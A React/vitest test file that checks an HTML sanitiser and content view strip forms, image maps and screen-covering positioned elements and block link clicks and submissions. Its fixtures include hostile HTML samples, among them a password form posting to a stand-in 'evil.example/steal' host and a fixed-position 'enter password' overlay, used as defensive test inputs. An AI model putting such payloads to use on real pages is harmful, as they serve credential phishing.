/*
 * Checks two layers that keep server HTML from acting on the app. The first group parses the
 * output of `sanitizeHtml` again and looks at the elements and styles left in it. The second
 * renders `HtmlContentView` and fires events inside it: `fireEvent` returns false when a handler
 * has called `preventDefault`, so false means that nothing is followed or submitted.
 */
import { fireEvent, render, screen } from '@testing-library/react'
import { describe, expect, it } from 'vitest'
import { HtmlContentView } from './html_content_view'
import { sanitizeHtml } from './sanitize_html'

describe('server HTML that would act on the app', () => {
  it.each([
    [
      'a form with its fields',
      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
    ],
    [
      'a form without action',
      '<form><select><option>1</option></select><textarea></textarea></form>',
    ],
    [
      'an image map',
      '<img src="a.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect" coords="0,0,9,9"></map>',
    ],
  ])('keeps no element of %s', (_, html) => {
    const kept = new DOMParser().parseFromString(sanitizeHtml(`<p>正文</p>${html}`), 'text/html')
    expect(
      kept.body.querySelector('form, input, button, select, option, textarea, map, area'),
    ).toBeNull()
    // Without this, a sanitiser that returned an empty string would pass the check above.
    expect(kept.body.querySelector('p')?.textContent).toBe('正文')
  })

  // The expected text is the browser's own serialisation, hence `0` becoming `0px`. Sticky as the
  // sole declaration leaves nothing, so the attribute goes too: null, not an empty string.
  it.each([
    ['position: fixed; top: 0', 'top: 0px;'],
    ['POSITION:FIXED !important;inset:0', 'inset: 0px;'],
    ['position: sticky', null],
    ['position: var(--p); --p: fixed', '--p: fixed;'],
    ['position: relative; color: red', 'position: relative; color: red;'],
  ])('drops the position of style="%s" that would lie over the app', (declarations, kept) => {
    const html = sanitizeHtml(`<div style="${declarations}">请输入密码</div>`)
    const div = new DOMParser().parseFromString(html, 'text/html').querySelector('div')!
    expect(div.getAttribute('style')).toBe(kept)
    expect(div.textContent).toBe('请输入密码')
  })
})

describe('HtmlContentView', () => {
  it.each([
    ['a link', '<a href="https://evil.example">去看看</a>', '去看看'],
    [
      'a link of a picture',
      '<svg><a href="https://evil.example"><text>去看看</text></a></svg>',
      '去看看',
    ],
  ])('follows no %s', (_, html, text) => {
    render(<HtmlContentView html={html} />)
    expect(fireEvent.click(screen.getByText(text))).toBe(false)
  })

  it('submits no form that got into the text', () => {
    const { container } = render(<HtmlContentView html="<p>正文</p>" />)
    // As if a sanitiser let one through: the view itself still stops it.
    container.querySelector('p')!.innerHTML = '<form><input name="q"><button>搜索</button></form>'
    expect(fireEvent.click(screen.getByText('搜索'))).toBe(false)
    // Fired directly because the cancelled click above never gets as far as a submission; this one
    // exercises `onSubmit` alone.
    expect(fireEvent.submit(container.querySelector('form')!)).toBe(false)
  })
})
